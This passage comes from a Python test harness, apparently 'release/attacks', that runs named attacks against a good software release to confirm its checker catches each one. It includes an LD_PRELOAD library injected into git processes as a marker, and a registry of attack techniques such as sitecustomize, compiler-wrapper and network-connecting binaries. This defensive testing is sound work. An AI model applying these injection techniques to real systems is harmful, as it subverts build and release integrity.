    r = check(place, SMALL + [COPY], via=["env", "XDG_CACHE_HOME=cache"])
    problems = faults(place, r, before)
    if problems or r.status != 0:
        tally.missed("relative-cache", f"exit status {r.status}: "
                     + shown(" | ".join(problems + lines(r)[-3:])))
    else:
        tally.held("relative-cache", "with XDG_CACHE_HOME=cache, passes and writes nothing where it "
                   "runs: " + closing(r))


def git_ld_preload(place, tally):
    """An LD_PRELOAD library that marks each git process it is loaded into:
    the checker of a clone runs git with the release's environment alone."""
    if re.search(r"[\s:]", place.work):
        return tally.skipped("git-ld-preload", f"{shown(place.work)} holds a space or a colon, "
                             "which LD_PRELOAD cannot name")
    library = os.path.join(place.work, "marking.so")
    mark = os.path.join(place.outside, "git-ran")  # outside /tmp, as in planted_tree
    marking_library(place.work, library, mark, "git")
    subprocess.run(["git", "--version"], env=dict(os.environ, LD_PRELOAD=library), capture_output=True,
                   stdin=subprocess.DEVNULL)
    if not os.path.exists(mark):
        return tally.missed("git-ld-preload", "control: git with LD_PRELOAD does not load it")
    os.unlink(mark)
    print("git-ld-preload: control: git --version with LD_PRELOAD loads it", flush=True)
    copy = place.fresh(place.good, small=True)
    os.mkdir(os.path.join(copy, "empty"))
    r = check(place, [os.path.join(COPY, "empty")], via=["env", f"LD_PRELOAD={library}"])
    if os.path.exists(mark):
        tally.missed("git-ld-preload", "release/check ran git with the caller's LD_PRELOAD")
    elif r.status != 1 or "Traceback (most recent call last)" in r.err:
        tally.missed("git-ld-preload", f"exit status {r.status}, not 1 (all missing): "
                     + shown(" | ".join(lines(r)[-3:])))
    else:
        tally.held("git-ld-preload", "no git process loaded the caller's LD_PRELOAD: " + closing(r))


# The attacks that are not rows of the table: each is a function (place,
# tally) of its own.
OTHERS = {
    "binary-writes": binary_writes,
    "binary-connects": binary_connects,
    "binary-stays": binary_stays,
    "binary-kills": binary_kills,
    "binary-drains": binary_drains,
    "binary-never-ends": binary_never_ends,
    "binary-slow": binary_slow,
    "binary-takes-memory": binary_takes_memory,
    "binary-forks-memory": binary_forks_memory,
    "binary-fills-home": binary_fills_home,
    "binary-holds-processes": binary_holds_processes,
    "processes-refused": processes_refused,
    "group-name-taken": group_name_taken,
    "killed-checker": killed_checker,
    "dangling-commit": dangling_commit,
    "older-commit": older_commit,
    "no-git-good": no_git_good,
    "no-git-main": no_git_main,
    "no-git-signers": no_git_signers,
    **{n: lambda place, tally, n=n: no_git_planted(place, tally, n) for n in PLANTED},
    "no-git-long-name": no_git_long_name,
    "make-g++-wrapper": make_gxx_wrapper,
    "make-epoch": make_epoch,
    "make-filter": make_filter,
    "make-full-disk": make_full_disk,
    "make-fifo": make_not_a_file("fifo"),
    "make-folder": make_not_a_file("folder"),
    "make-sitecustomize": make_sitecustomize,
    "make-untracked": make_untracked,
    "make-notes": make_notes,
    "make-pycache": make_pycache,
    "relative-cache": relative_cache,
    "git-ld-preload": git_ld_preload,
    "signed-good": signed_good,
    "files-at-hand": files_at_hand,
    "files-signed": files_signed,
}

# What an attack takes of the machine, in processors, where it is more than
# one check of a small set: the whole set's check and a Windows archive that
# passes its reading (zip-readme) run the Windows table under wine, and
# release/make builds every target it is given. The one
# that never ends starts first, so that its case's bound overlaps the rest.
WEIGHTS = {"good": 4, "no-git-good": 4, "rebuild-symlink": 4, "make-g++-wrapper": 4,
           "make-sitecustomize": 2, "zip-readme": 4, "exe-watched": 4, "pe-stamp-overlay": 4}
FIRST = ["binary-slow", "binary-never-ends"]
# The good set's checks that an attack of OTHERS needs passed, as the same
# check of the set it plants its fault into: each binary is the x86-64
# archive's, the other commits' and the trees' without git are checked as
# the set of linux-x86_64 (or whole); release/make's attacks need none. One
# not named here needs every check.
ARCHIVE_X = ["--archive", os.path.join(COPY, X)]
NEEDS = {
    "binary-writes": [ARCHIVE_X],
    "binary-connects": [ARCHIVE_X],
    "binary-stays": [ARCHIVE_X],
    "binary-kills": [ARCHIVE_X],
    "binary-drains": [ARCHIVE_X],
    "binary-never-ends": [ARCHIVE_X],
    "binary-slow": [ARCHIVE_X],
    "binary-takes-memory": [ARCHIVE_X],
    "binary-forks-memory": [ARCHIVE_X],
    "binary-fills-home": [ARCHIVE_X],
    "binary-holds-processes": [ARCHIVE_X],
    "processes-refused": [ARCHIVE_X],
    "group-name-taken": [ARCHIVE_X],
    "killed-checker": [ARCHIVE_X],
    "dangling-commit": [SMALL + [COPY]],
    "files-at-hand": [SMALL + [COPY]],
    "files-signed": [SMALL + [COPY]],
    "older-commit": [SMALL + [COPY]],
    "no-git-main": [SMALL + [COPY]],
    "no-git-signers": [],
    "no-git-good": [[COPY]],
    **{n: [] for n in PLANTED},
    "no-git-long-name": [],
    "relative-cache": [SMALL + [COPY]],
    "git-ld-preload": [],
    "signed-good": [SMALL + [COPY]],
    **{n: [] for n in OTHERS if n.startswith("make-")},
}


def needs(name, rows):
    """The good set's checks that the attack NAME needs passed (None: every
    one): the same check as its own, of the unplanted set (the whole set's,
    for a rebuild, whose control a rebuild of the good set would be). ROWS
    are the table's, by name."""
    if name in OTHERS:
        return NEEDS.get(name)
    args = check_args(rows[name], signers=False)
    return [[COPY]] if args[0] == "--rebuild" else [args]


def names():
    """Every attack's name, in the table's order."""
    found = [a.name for a in table(*LISTING)] + list(OTHERS)
    assert len(found) == len(set(found)), "two attacks of one name"
    return found


def table_job(name, tools):
    """The table's row NAME as a job: the row is made in the attack's own
    place, whose folders its planting names."""
    def run_it(place, tally):
        attack(place, next(a for a in table(place, tools) if a.name == name), tally)
    return Job(name, run_it, WEIGHTS.get(name, 1))


# ---------------------------------------------------------------- main

EPILOG = """\
Each attack runs in a process and folders of its own, side by side with
the others, as many at once as there are processors; each prints its
lines when it ends, the verdict's with the attack's time. Named attacks
need only the good set's checks like their own. Each pass of the good set
is kept in $XDG_CACHE_HOME/alphabet/attacks (else ~/.cache/alphabet/attacks),
under a hash of every byte of the set, of this tree's files and of HEAD, so
that a second run makes it no more; empty that folder to forget them.

exit status:
  0  every attack was caught
  1  one was not, or the good release does not pass
  2  a usage error"""


def parser():
    p = Options("release/attacks", None, __doc__.split("\n\n", 1)[0].replace("\n", " "), EPILOG)
    p.add_argument("folder", metavar="DIR", nargs="?",
                   help="a good, whole release that release/make made from this clone's HEAD (build/packages)")
    p.add_argument("attacks", metavar="NAME", nargs="*",
                   help="run only these attacks (after the good release's pass); by default, every one")
    p.add_argument("--list", action="store_true", help="print the name of every attack, one a line, and nothing else")
    return p


def arguments(argv, known):
    """The command line ARGV, read, with KNOWN the attacks' names; a usage
    error exits 2."""
    p = parser()
    args = p.parse_intermixed_args(argv)
    if args.list:
        if args.folder is not None:
            p.error("--list takes no DIR or NAME")
        return args
    if args.folder is None:
        p.error("no DIR: the good release to attack (build/packages)")
    if not os.path.isdir(args.folder):
        p.error(f"{args.folder}: not a folder")
    unknown = [n for n in args.attacks if n not in known]
    if unknown:
        p.error(f"no attack {', '.join(unknown)}; the attacks are: {', '.join(known)}")
    return args


def tools_of(good):
    """table_tools of the good set GOOD, its programs made in a folder of
    their own, removed after."""
    work = tempfile.mkdtemp(prefix="attacks.")
    try:
        return table_tools(good, work)
    finally:
        shutil.rmtree(work, ignore_errors=True)


def checks_needed(good, wanted, named, tools):
    """The good set's checks that the attacks WANTED need: every one, unless
    they are NAMED and none of them needs every one."""
    rows = {a.name: a for a in table(LISTING[0], tools)}
    need = [needs(n, rows) for n in wanted]
    if not named or None in need:
        return good_checks(good)
    return [c for c in good_checks(good) if any(c in x for x in need)]


def jobs_of(fresh, wanted, known, tools):
    """The jobs of a run: the good checks FRESH (not kept), and the attacks
    WANTED. The first goes first; then the heavy ones, then the table's
    order (KNOWN)."""
    # Of the good checks, those of the whole set and of the Windows archive
    # run the table under wine.
    jobs = [Job("good", lambda place, tally, c=c: good_passes(place, tally, c),
                WEIGHTS["good"] if c == [COPY] or (W and c[-1].endswith(W)) else 1, good=c) for c in fresh]
    order = FIRST + [n for n in known if n not in FIRST]
    jobs += [Job(n, OTHERS[n], WEIGHTS.get(n, 1)) if n in OTHERS else table_job(n, tools)
             for n in sorted(wanted, key=lambda n: (WEIGHTS.get(n, 1) == 1, order.index(n)))]
    jobs.sort(key=lambda j: (j.name not in FIRST, not j.good))
    return jobs


def main(argv):
    known = names()
    args = arguments(argv, known)
    if args.list:
        print("\n".join(known))
        return 0
    good = os.path.abspath(args.folder)
    start_time = time.monotonic()
    key = good_key(good)
    tools = tools_of(good)
    wanted = set(args.attacks or known)
    checks = checks_needed(good, wanted, bool(args.attacks), tools)
    # Every attack, every check of the good set; a few, those they need.
    kept = {json.dumps(c): cached_pass(key, c) for c in checks} if key else {}
    fresh = [c for c in checks if kept.get(json.dumps(c)) is None]
    progress = Progress(checks, fresh, key, bool(args.attacks))
    progress.begin([b for c in checks for b in kept.get(json.dumps(c)) or []])
    side_by_side(jobs_of(fresh, wanted, known, tools), good, processors(), progress.done)
    return progress.end(time.monotonic() - start_time)


def command(argv):
    """release/attacks: main, stopped as a command is, never with a
    traceback: by ^C (130), or by a reader that went away (a closed pipe)."""
    try:
        status = main(argv)
        sys.stdout.flush()
        return status
    except KeyboardInterrupt:
        return 130
    except BrokenPipeError:
        # Nothing more can be said; the interpreter's last flush must not
        # try again.
        os.dup2(os.open(os.devnull, os.O_WRONLY), sys.stdout.fileno())
        return 1
